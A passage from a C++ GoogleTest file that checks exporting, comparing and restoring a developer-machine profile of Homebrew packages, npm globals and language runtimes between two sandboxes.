  // kept; other steps pass through unchanged.
  for (auto& step : plan.steps) {
    if (const auto* run = step.asCommand()) {
      Command command = run->command;
      command.timeout = std::min(command.timeout, 120.0);
      step = PlanStep::command(command, run->note);
    }
  }
  return plan;
}

TEST(ProfileSandbox, ExportCompareAndRestoreThroughTheCoordinator) {
  auto runner = processRunner();
  Sandbox source;
  // A small npm global the restore can fetch from the registry.
  source.temp.write("sandbox/opt/homebrew/lib/node_modules/is-number/package.json",
                    R"({"name": "is-number", "version": "7.0.0"})");
  const InventorySnapshot sourceSnapshot = source.scan(runner);
  const MigrationManifest manifest =
      MigrationManifest::exportFrom(sourceSnapshot, kNow, "Version 12 (Debian)");
  const std::vector<std::string> exported = ids(manifest.items);
  // Each listed id must appear exactly once in the export.
  for (const char* id :
       {"formula|git", "formula|node", "formula|python@3.12", "cask|google-chrome",
        "cask|visual-studio-code", "npmGlobal|is-number", "npmGlobal|typescript", "uvTool|ruff",
        "runtime|node|20.11.0", "runtime|python|3.11.7", "manual|claude"}) {
    EXPECT_TRUE(std::ranges::count(exported, id) == 1) << id;
  }
  EXPECT_EQ(std::ranges::count(exported, "formula|pcre2"), 0);  // a dependency
  const fs::path file = source.temp.path() / "profile.json";
  ASSERT_TRUE(manifest.write(file).has_value());
  auto readBack = MigrationManifest::decode(testing::readFile(file));
  ASSERT_TRUE(readBack.has_value()) << readBack.error().message;
  EXPECT_EQ(*readBack, manifest);

  // The same machine: everything is already here.
  const MachineLayout layout = source.launch().layout;
  MigrationService sameService{HomebrewAdapter(runner, layout), NpmAdapter(runner, layout), layout};
  MigrationComparison same = sameService.compare(*readBack, sourceSnapshot, std::nullopt);
  EXPECT_EQ(same.present().size(), manifest.items.size());

  // A second machine without git, the chrome cask and is-number, whose active Node is real.
  Sandbox target;
  const std::string brew = (target.root / "opt/homebrew").string();
  // git is removed from the Cellar, the opt link and bin, so the scan no longer finds it.
  fs::remove_all(target.root / "opt/homebrew/Cellar/git");
  fs::remove(target.root / "opt/homebrew/opt/git");
  fs::remove(target.root / "opt/homebrew/bin/git");
  fs::remove_all(target.root / "opt/homebrew/Caskroom/google-chrome");
  const fs::path node = target.root / "home/.nvm/versions/node/v20.11.0";
  const bool realNpm = useRealNpm(node);
  const InventorySnapshot targetSnapshot = target.scan(runner);
  const MachineLayout targetLayout = target.launch().layout;
  auto brewAdapter = std::make_shared<HomebrewAdapter>(runner, targetLayout);
  auto npmAdapter = std::make_shared<NpmAdapter>(runner, targetLayout);
  MigrationService service{*brewAdapter, *npmAdapter, targetLayout};
  MigrationComparison comparison = service.compare(*readBack, targetSnapshot, std::nullopt);
  std::vector<std::string> restorable;
  for (const auto& item : comparison.restorable()) restorable.push_back(item.id());
  // The restorable ids come out in the profile's order.
  EXPECT_EQ(restorable,
            (std::vector<std::string>{"formula|git", "cask|google-chrome", "npmGlobal|is-number"}));
  // The Homebrew prefix is not under home, so it appears as a full path, not shortened with ~.
  EXPECT_EQ(stateOf(comparison, "formula|git").text, "brew install git in " + brew);
  EXPECT_EQ(stateOf(comparison, "npmGlobal|is-number").text,
            "npm install -g is-number@7.0.0 for the Node at ~/.nvm/versions/node/v20.11.0");
  EXPECT_EQ(stateOf(comparison, "npmGlobal|typescript").kind, SKind::present);

  // The npm part needs the registry: without it only the Homebrew items are restored.
  std::set<std::string> selected = {"formula|git", "cask|google-chrome"};
  std::string npmSkipped, npmMissing;
  if (!realNpm) {
    npmMissing = "npm is not installed on this machine";
  } else {
    // Asks the sandbox npm about is-number first; the npm item is selected only if the registry
    // answers.
    const Command probe{
        (node / "bin/npm").string(), {"view", "is-number", "version"}, {}, {}, 30, 64'000};
    const CommandResult answer = runner->run(probe);
    if (answer.succeeded()) {
      selected.insert("npmGlobal|is-number");
    } else {
      npmSkipped = "the npm registry does not answer: " + answer.failureSummary();
    }
  }

  auto plans = service.plans(comparison, selected, targetSnapshot);
  EXPECT_TRUE(plans.problems.empty()) << plans.problems.front();
  ASSERT_EQ(plans.entries.size(), selected.size());
  // Caps each command's timeout before running, so a stalled command fails the test within
  // minutes.
  for (auto& entry : plans.entries) entry.plan = bounded(entry.plan);
  // The registry maps names to the adapters shared with the coordinator.
  auto coordinator = std::make_shared<OperationCoordinator>(
      runner, OperationCoordinator::Registry{{"homebrew", brewAdapter}, {"npm", npmAdapter}},
      std::make_shared<SystemClock>(), targetLayout.home);
  BatchSummary summary = BatchRunner(coordinator).run(plans.entries, nullptr);
  for (const auto& entry : summary.entries) {
    // Every entry must have run and succeeded; a failure prints the message and the tail of its
    // output.
    ASSERT_TRUE(entry.record);
    EXPECT_EQ(entry.record->status, OperationRecord::Status::succeeded)
        << entry.id << ": " << entry.record->message << "\n"
        << entry.record->outputTail;
  }
  RestoreProgress progress = RestoreProgress::start(readBack->id, kNow);
  // Every selected item succeeded, so one batch finishes the restore.
  progress.record(summary, kNow);
  EXPECT_TRUE(progress.finished);
  EXPECT_EQ(progress.attempts.at("formula|git"), "succeeded");

  // Compared again after the batch, the restored items are here.
  MigrationComparison after = service.compare(*readBack, target.scan(runner), progress);
  // The restored git reports its own version, which differs from the profile's, so it is
  // presentOtherVersion.
  EXPECT_EQ(stateOf(after, "formula|git"),
            (RestoreItem::State{SKind::presentOtherVersion, "2.47.1"}));
  EXPECT_EQ(stateOf(after, "cask|google-chrome").kind, SKind::present);
  // A comparison given progress keeps it as previous.
  EXPECT_EQ(after.previous, progress);
  // Both outcomes are reported only after the Homebrew checks, so those checks still count when
  // the npm part is not run.
  if (!npmMissing.empty()) BENCHLOFT_MISSING_PROGRAM() << "npm part skipped: " << npmMissing;
  if (!npmSkipped.empty()) GTEST_SKIP() << "npm part skipped: " << npmSkipped;
  EXPECT_EQ(stateOf(after, "npmGlobal|is-number"), (RestoreItem::State{SKind::present, "7.0.0"}));
}

}  // namespace
}  // namespace benchloft
